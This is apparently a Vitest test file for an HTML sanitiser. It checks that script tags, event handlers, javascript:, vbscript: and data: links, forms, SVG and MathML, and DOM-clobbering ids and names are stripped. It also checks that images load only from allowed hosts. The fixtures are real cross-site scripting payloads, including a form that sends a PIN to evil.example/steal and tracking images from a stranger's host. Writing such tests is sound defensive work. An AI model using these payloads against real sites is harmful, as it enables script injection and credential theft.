// @vitest-environment jsdom
// The sanitiser is checked in a standards-complete DOM: the default test DOM cannot run it faithfully.
import { describe, expect, it } from "vitest";
import { sanitizeHtml } from "./htmlSanitizer";

/** The sanitised HTML as a fragment to look into. */
function parsed(html: string, mediaHosts = ["cdn.example"]): HTMLElement {
  const holder = document.createElement("div");
  // Parsing the result again, as an insert into the page would, lets the assertions look at the
  // elements a browser would build rather than at the text.
  holder.innerHTML = sanitizeHtml(html, mediaHosts);
  return holder;
}

describe("sanitizeHtml", () => {
  it("drops scripts, event attributes and script links from a description, keeping its text", () => {
    const holder = parsed(
      [
        "<p>Deep cleaning<script>window.hacked = true</script></p>",
        '<img src="https://cdn.example/a.png" onerror="window.hacked = true">',
        '<a href="javascript:alert(1)">win</a>',
        '<a href="JaVaScRiPt:alert(1)">again</a>',
        '<svg><a xlink:href="javascript:alert(1)"><text>svg</text></a></svg>',
      ].join(""),
    );
    // Lower-casing first makes the text searches catch any letter case, such as the mixed-case
    // scheme in the second link.
    const html = holder.innerHTML.toLowerCase();
    expect(holder.querySelector("script")).toBeNull();
    expect(html).not.toContain("onerror");
    expect(html).not.toContain("javascript:");
    expect(holder.textContent).toContain("Deep cleaning");
    expect(holder.querySelector("img")?.getAttribute("src")).toBe("https://cdn.example/a.png");
  });

  it("drops styles, frames and embedded objects", () => {
    const holder = parsed(
      '<style>body{display:none}</style><p style="position:fixed">Text</p>' +
        '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object>' +
        '<embed src="https://evil.example/y">',
    );
    expect(holder.querySelector("style, iframe, object, embed")).toBeNull();
    expect(holder.querySelector("p")?.hasAttribute("style")).toBe(false);
    // The exact match also shows that the style rules' text went with its element instead of being
    // left behind as visible words.
    expect(holder.textContent).toBe("Text");
  });

  // A refused address costs the link its `href`, but the element stays. The relative path fails
  // because it carries no scheme, and `ftp:` because the allowed pattern names only http, https,
  // mailto and tel.
  it.each([
    ["https://corvandel.example/a", true],
    ["http://corvandel.example/a", true],
    ["mailto:help@corvandel.example", true],
    ["tel:+251115550100", true],
    ["data:text/html,<script>alert(1)</script>", false],
    ["ftp://files.example/a", false],
    ["/relative/path", false],
    ["vbscript:msgbox(1)", false],
  ])("keeps the link %s: %s, opening it in a new context without a handle back", (href, kept) => {
    const link = parsed(`<a href="${href}" target="_self">link</a>`).querySelector("a");
    expect(link).not.toBeNull();
    if (kept) {
      expect(link?.getAttribute("href")).toBe(href);
      // The input asked for `_self`; the hook that runs after attribute cleaning sets its own
      // target whenever an `href` is left.
      expect(link?.getAttribute("target")).toBe("_blank");
      expect(link?.getAttribute("rel")).toBe("noopener noreferrer");
    } else {
      expect(link?.hasAttribute("href")).toBe(false);
      expect(link?.hasAttribute("target")).toBe(false);
    }
  });

  // Each entry tries another way for a description to act on the app: send a form, leave the app's tab,
  // replace a global through an element's id or name, or load a picture or media from a stranger's host.
  const corpus: Array<[string, string]> = [
    ["a form", '<form action="https://evil.example/steal"><input name="pin"><button>Pay</button></form>'],
    ["form controls", '<textarea name="t"></textarea><select name="s"><option>a</option></select>'],
    ["an SVG link", '<svg><a href="https://evil.example"><text>tap</text></a></svg>'],
    ["MathML", '<math><mi xlink:href="https://evil.example">x</mi></math>'],
    [
      "an image map",
      '<img src="https://cdn.example/m.png" usemap="#m"><map name="m"><area href="https://evil.example"></map>',
    ],
    [
      "clobbering ids",
      '<img id="__corvandelTest" src="https://cdn.example/a.png"><a id="location" href="https://x.example">x</a>',
    ],
    [
      "clobbering names",
      '<img name="__corvandelTest" src="https://cdn.example/a.png"><form name="cookie"></form>',
    ],
    ["a class", '<p class="app-bar">restyled</p>'],
    ["a remote picture", '<img src="https://evil.example/track.png" alt="tracker">'],
    ["a srcset", '<img src="https://cdn.example/a.png" srcset="https://evil.example/big.png 2x">'],
    [
      "a picture element",
      '<picture><source srcset="https://evil.example/p.png"><img src="https://cdn.example/a.png"></picture>',
    ],
    [
      "video and audio",
      '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3"></audio>',
    ],
    ["a script address", '<a href="javascript:window.__corvandelTest=1">x</a><img src="javascript:1">'],
    [
      "a data address",
      '<a href="data:text/html,<script>1</script>">x</a><img src="data:image/png;base64,AAAA">',
    ],
    [
      "a self-targeted link",
      '<a href="https://x.example" target="_top">x</a><a href="https://x.example" target="_self">y</a>',
    ],
  ];

  it.each(corpus)("%s can neither act on the app nor load from a stranger", (_, html) => {
    const holder = parsed(html);
    // Browsers expose elements by id or name on `window` and `document` only while they are
    // attached, so the global checks below would prove nothing on a detached holder.
    document.body.append(holder);
    try {
      expect(
        holder.querySelector(
          "form, input, button, textarea, select, svg, math, map, area, video, audio, source, picture",
        ),
      ).toBeNull();
      // `SANITIZE_NAMED_PROPS` alone would keep ids and names under a prefix; the forbidden
      // attribute list removes them outright, which is what this requires.
      expect(holder.querySelector("[id], [name], [class], [srcset], [usemap]")).toBeNull();
      // Some entries end with no address left, and the loop then checks nothing; a link that
      // survives must carry the attributes the hook adds.
      for (const element of holder.querySelectorAll("[href]")) {
        expect(element.localName).toBe("a");
        expect(element.getAttribute("href")).toMatch(/^https:/);
        expect(element.getAttribute("target")).toBe("_blank");
        expect(element.getAttribute("rel")).toBe("noopener noreferrer");
      }
      for (const picture of holder.querySelectorAll("img")) {
        // A relative or missing `src` makes `new URL` throw, so a picture without a full address
        // fails the test as well.
        expect(new URL(picture.getAttribute("src") ?? "").host).toBe("cdn.example");
      }
      expect("__corvandelTest" in window).toBe(false);
      expect("__corvandelTest" in document).toBe(false);
      // A form named `cookie` in the document would shadow this property, and reading it would
      // then give the element instead of a text.
      expect(typeof document.cookie).toBe("string");
      expect(document.location).toBe(window.location);
    } finally {
      // Runs even after a failed assertion, so one entry's elements cannot affect the next entry's
      // global checks.
      holder.remove();
    }
  });

  it("lets pictures in from the configured hosts only, port included", () => {
    const html = '<img src="http://media.example:8080/a.png"><img src="http://media.example/b.png">';
    // `URL.host` includes a port that is not the scheme's default, so `media.example` without 8080
    // counts as a different host and its picture is removed.
    expect(parsed(html, ["media.example:8080"]).querySelectorAll("img")).toHaveLength(1);
    // An explicit empty list does not trigger the default parameter, so no host is accepted.
    expect(parsed(html, []).querySelectorAll("img")).toHaveLength(0);
  });
});
